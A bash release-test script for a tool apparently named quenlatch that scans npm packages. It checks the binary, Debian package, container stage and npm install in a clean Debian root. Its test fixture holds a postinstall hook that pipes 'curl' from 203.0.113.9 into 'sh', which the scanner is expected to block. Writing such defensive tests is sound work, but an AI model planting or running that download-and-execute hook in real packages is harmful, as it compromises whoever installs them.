#!/usr/bin/env bash
# Checks the release artifacts as a user meets them, on a clean Debian 12
# root made with debootstrap (none of the build's libraries in it):
#   - the portable binary: version with the commit, a scan, the proxy's
#     /healthz;
#   - the .deb: installs with dpkg -i, then purges without a trace;
#   - deploy/Containerfile: its final stage built as a directory tree, the
#     program run as its user with its command, its health check passing;
#   - the npm packages: installed with --ignore-scripts from a registry on
#     loopback into a temporary prefix, run, and run through npx; the
#     launcher refusing the platforms it has no program for.
#   test-release.sh [DIST_DIR]   (default: scripts/release.sh into a temporary directory)
# Needs root (chroot, mounts, namespaces), debootstrap, node and npm.
# QUENLATCH_TEST_ROOT_TARBALL names where the debootstrapped root is kept
# (default /var/cache/quenlatch-test/bookworm-minbase.tar.gz).
set -euo pipefail
cd "$(dirname "$0")/.."
repo=$(pwd)

work=$(mktemp -d /tmp/quenlatch-release.XXXXXX)
root="$work/root"
cleanup() {
  # What the checks started and may have left running when one failed.
  [ ! -f "$work/pids" ] || while read -r pid; do kill "$pid" 2>/dev/null || true; done <"$work/pids"
  umount "$root/proc" 2>/dev/null || true
  rm -rf "$work"
}
trap cleanup EXIT

if [ -n "${1:-}" ]; then
  dist=$(realpath "$1")
else
  dist="$work/dist"
  bash scripts/release.sh "$dist"
fi
version=$(awk '$2 ~ /^quenlatch-.*-linux-x64$/ {print $2}' "$dist/SHA256SUMS" | sed 's/^quenlatch-//; s/-linux-x64$//')
bin="$dist/quenlatch-$version-linux-x64"
commit=$(git rev-parse --short=12 HEAD)
git diff --quiet HEAD -- || commit="$commit-dirty"

passed=0
failed=0
log="$work/log"
check() {  # description, command...
  local what=$1 status
  shift
  # Each check in a subshell where any failing step fails it (errexit does
  # not apply within an if).
  set +e
  (set -e; "$@") >"$log" 2>&1
  status=$?
  set -e
  if [ "$status" = 0 ]; then
    passed=$((passed + 1))
    echo "ok    $what"
  else
    failed=$((failed + 1))
    echo "FAIL  $what"
    sed 's/^/      /' "$log"
  fi
}
expect() {  # what it should be, what it is
  [ "$1" = "$2" ] || { printf 'expected: %s\n     got: %s\n' "$1" "$2"; return 1; }
}
seconds() { date +%s.%N; }
elapsed() { awk -v a="$1" -v b="$(seconds)" 'BEGIN {printf "%.2f s", b - a}'; }
free_port() { node -e 's=require("net").createServer().listen(0,"127.0.0.1",()=>{console.log(s.address().port);s.close()})'; }

# --- the clean root --------------------------------------------------------
command -v debootstrap >/dev/null || {
  apt-get update -qq && DEBIAN_FRONTEND=noninteractive apt-get install -y -qq --no-install-recommends debootstrap
}
# debootstrap takes a minute or more; its root is kept as a tarball for a
# week and unpacked afresh for every run.
mkdir -p "$root"
tarball=${QUENLATCH_TEST_ROOT_TARBALL:-/var/cache/quenlatch-test/bookworm-minbase.tar.gz}
if [ -f "$tarball" ] && [ -n "$(find "$tarball" -mtime -7)" ]; then
  tar -xzf "$tarball" -C "$root"
else
  debootstrap --variant=minbase bookworm "$root" http://deb.debian.org/debian >"$work/debootstrap.log" 2>&1 ||
    { tail -20 "$work/debootstrap.log"; exit 1; }
  chroot "$root" apt-get clean
  mkdir -p "$(dirname "$tarball")"
  tar -czf "$tarball.tmp" -C "$root" . && mv "$tarball.tmp" "$tarball"
fi
mount -t proc proc "$root/proc"
in_root() { chroot "$root" "$@"; }

# A package whose install script pipes a download to a shell.
fixture="$work/fixture"
mkdir -p "$fixture"
cat >"$fixture/package.json" <<'EOF'
{"name": "fixture", "version": "1.0.0", "scripts": {"postinstall": "node install.js"}}
EOF
cat >"$fixture/install.js" <<'EOF'
const { execSync } = require('child_process');
execSync('curl -s http://203.0.113.9/setup.sh | sh');
EOF
cp -r "$fixture" "$root/tmp/fixture"
verdict() { grep -o '"status": *"[A-Z]*"' | grep -o '[A-Z]*"$' | tr -d '"'; }
expected_verdict=BLOCKED

# --- the portable binary ---------------------------------------------------
cp "$bin" "$root/usr/local/bin/quenlatch"
check "portable binary: needs nothing beyond glibc" \
  bash -c "! ldd '$bin' | grep -Ev 'linux-vdso|ld-linux|lib(c|m|pthread|dl|rt)\\.so'"
check "portable binary: version names the commit" \
  expect "quenlatch $version (commit $commit)" "$(in_root quenlatch --version)"
scan_in_root() { in_root env QUENLATCH_HOME=/tmp/home quenlatch scan /tmp/fixture | verdict; }
check "portable binary: scan in a clean root" expect "$expected_verdict" "$(scan_in_root)"

healthz() {  # port: waits up to 10 s for 200 from /healthz
  for _ in $(seq 100); do
    [ "$(curl -s -o /dev/null -w '%{http_code}' "http://127.0.0.1:$1/healthz")" = 200 ] && return 0
    sleep 0.1
  done
  echo "no 200 from /healthz on port $1"
  return 1
}
proxy_healthz() {
  local port pid status
  port=$(free_port)
  chroot "$root" env QUENLATCH_HOME=/tmp/home quenlatch proxy start -port "$port" &
  pid=$!
  echo "$pid" >>"$work/pids"
  healthz "$port" && status=0 || status=1
  kill -INT "$pid"
  wait "$pid" || true
  return "$status"
}
check "portable binary: proxy start answers /healthz" proxy_healthz

# --- the Debian package ----------------------------------------------------
deb=$(basename "$dist"/quenlatch_*_amd64.deb)
cp "$dist/$deb" "$root/tmp/"
deb_install() {
  local start
  start=$(seconds)
  in_root dpkg -i "/tmp/$deb"
  expect "quenlatch $version (commit $commit)" "$(in_root /usr/bin/quenlatch version)"
  expect "$expected_verdict" "$(in_root env QUENLATCH_HOME=/tmp/home /usr/bin/quenlatch scan /tmp/fixture | verdict)"
  echo "deb: $(elapsed "$start") from dpkg -i to a first scan" >>"$work/times"
  for f in /usr/share/man/man1/quenlatch.1.gz /usr/share/bash-completion/completions/quenlatch \
    /usr/share/zsh/vendor-completions/_quenlatch /lib/systemd/system/quenlatch.service \
    /usr/share/doc/quenlatch/copyright; do
    [ -s "$root$f" ] || { echo "missing $f"; return 1; }
  done
  # Installed, not enabled.
  [ -z "$(find "$root/etc/systemd" -name 'quenlatch*' 2>/dev/null)" ] || { echo "the unit is enabled"; return 1; }
}
check "deb: dpkg -i in a clean root, then version, scan and files" deb_install
deb_purge() {
  in_root dpkg --purge quenlatch
  ! in_root dpkg -s quenlatch >/dev/null 2>&1 || { echo "still known to dpkg"; return 1; }
  local left=""
  while read -r f; do
    f=${f#.}
    [ -n "$f" ] && [ -e "$root$f" ] && [ ! -d "$root$f" ] && left+=" $f"
  done < <(dpkg-deb --fsys-tarfile "$dist/$deb" | tar -t)
  [ -z "$left" ] || { echo "left behind:$left"; return 1; }
}
check "deb: purges without a trace" deb_purge
if command -v lintian >/dev/null; then
  # Each tag it may report is explained in docs/release.md.
  check "deb: lintian finds no error" bash -c "lintian --fail-on error '$dist/$deb'"
fi

# --- the container image, built as a directory tree ------------------------
# The final stage of deploy/Containerfile, step by step: RUN in the root (the
# debootstrapped root stands for its slim Debian base), COPY --from=build the
# portable binary, USER, WORKDIR and ENV for what runs; then its ENTRYPOINT
# and CMD in a network namespace of their own (the command's port is fixed)
# and its HEALTHCHECK command beside them.
container() {
  local user=root dir=/ env=(PATH=/usr/local/sbin:/usr/local/bin:/usr/sbin:/usr/bin:/sbin:/bin)
  local entry="" cmd="" health="" line word rest
  # One instruction a line, continuations joined; from the last FROM on.
  while IFS= read -r line; do
    read -r word rest <<<"$line"
    case ${word^^} in
      RUN) in_root /bin/sh -c "$rest" ;;
      COPY)
        [[ $rest == --from=build\ /quenlatch\ * ]] || { echo "cannot stand in for: COPY $rest"; return 1; }
        install -D -m 0755 "$bin" "$root${rest##* }" ;;
      USER) user=$rest ;;
      WORKDIR) dir=$rest ;;
      ENV) env+=("$rest") ;;
      ENTRYPOINT) entry=$rest ;;
      CMD) cmd=$rest ;;
      HEALTHCHECK) health=${rest#*CMD } ;;
      FROM | EXPOSE | STOPSIGNAL | LABEL | ARG) ;;
      *) echo "cannot stand in for: $line"; return 1 ;;
    esac
  done < <(sed -e ':a' -e '/\\$/N; s/\\\n//; ta' deploy/Containerfile | grep -v '^\s*#' | grep -v '^\s*$' |
    awk '/^FROM /{n=NR} {l[NR]=$0} END {for (i=n; i<=NR; i++) print l[i]}')
  [ -n "$health" ] && [ -n "$entry" ] || { echo "no HEALTHCHECK or ENTRYPOINT"; return 1; }
  local uid gid argv
  uid=$(in_root id -u "$user") gid=$(in_root id -g "$user")
  [ "$uid" != 0 ] || { echo "the image runs as root"; return 1; }
  argv=$(node -e 'console.log([...JSON.parse(process.argv[1]), ...JSON.parse(process.argv[2] || "[]")].map(a => `'"'"'${a}'"'"'`).join(" "))' "$entry" "$cmd")
  # exec: started in the background, the process is the server itself.
  as_user() { exec chroot --userspec="$uid:$gid" "$root" env -i "${env[@]}" /bin/sh -c "cd $dir && $1"; }
  unshare --net --fork bash -c '
    set -u
    ip link set lo up
    '"$(declare -f as_user); $(declare -p env root uid gid dir)"'
    (as_user "exec $1") &
    server=$!
    for _ in $(seq 100); do
      if (as_user "$2") 2>/dev/null; then kill -INT $server; wait $server; exit 0; fi
      sleep 0.1
    done
    echo "the health check did not pass in 10 s"
    kill -INT $server
    exit 1' - "$argv" "$health"
}
check "container: final stage as a tree, its command as its user, its health check" container

# --- the npm packages ------------------------------------------------------
npm_packages() {
  local reg="$work/registry" prefix="$work/prefix" port start
  mkdir -p "$reg"
  local args=()
  for tgz in "$dist"/quenlatch-"$version".tgz "$dist"/quenlatch-linux-x64-"$version".tgz; do
    local d
    d="$reg/$(basename "$tgz" .tgz)"
    mkdir -p "$d"
    tar -xzf "$tgz" -C "$d" --strip-components=1 package/package.json
    args+=("$d:$tgz")
  done
  node tests/release/registry.js "$reg/port" "${args[@]}" &
  echo "$!" >>"$work/pids"
  for _ in $(seq 100); do [ -s "$reg/port" ] && break; sleep 0.1; done
  port=$(cat "$reg/port")
  export npm_config_registry="http://127.0.0.1:$port/" npm_config_cache="$work/npm-cache"
  export npm_config_audit=false npm_config_fund=false npm_config_update_notifier=false
  start=$(seconds)
  npm install -g --ignore-scripts --prefix "$prefix" quenlatch
  expect "quenlatch $version (commit $commit)" "$("$prefix/bin/quenlatch" --version)"
  expect "$expected_verdict" "$(QUENLATCH_HOME="$work/home" "$prefix/bin/quenlatch" scan "$fixture" | verdict)"
  echo "npm: $(elapsed "$start") from npm install -g to a first scan" >>"$work/times"
  # npx fetches the packages afresh into a cache of its own.
  export npm_config_cache="$work/npx-cache"
  expect "$expected_verdict" "$(cd "$fixture" && QUENLATCH_HOME="$work/home" npx --yes quenlatch scan . | verdict)"
}
check "npm: install -g --ignore-scripts from a local registry, --version, scan, npx scan" npm_packages

launcher_refuses() {
  local launcher
  launcher=$(realpath "$dist/quenlatch-$version.tgz")
  mkdir -p "$work/launcher"
  tar -xzf "$launcher" -C "$work/launcher"
  # platform, arch, glibc version the report gives ("-": none, as on musl)
  while read -r platform arch glibc; do
    local out
    out=$(node -e '
      const [platform, arch, glibc] = process.argv.slice(1);
      Object.defineProperty(process, "platform", { value: platform });
      Object.defineProperty(process, "arch", { value: arch });
      const real = process.report.getReport.bind(process.report);
      process.report.getReport = () => {
        const r = real();
        r.header.glibcVersionRuntime = glibc === "-" ? undefined : glibc;
        return r;
      };
      require(process.argv[4]);' "$platform" "$arch" "$glibc" "$work/launcher/package/bin/quenlatch.js" 2>&1) &&
      { echo "$platform $arch ${glibc:-musl}: ran"; return 1; }
    grep -q "not supported yet" <<<"$out" || { echo "$platform $arch ${glibc:-musl}: $out"; return 1; }
  done <<'EOF'
linux x64 -
darwin arm64 2.36
win32 x64 2.36
linux arm 2.36
EOF
}
check "npm: the launcher says which platforms are not supported yet" launcher_refuses

echo "release: $passed passed, $failed failed"
[ ! -f "$work/times" ] || sed 's/^/  /' "$work/times"
[ "$failed" = 0 ]
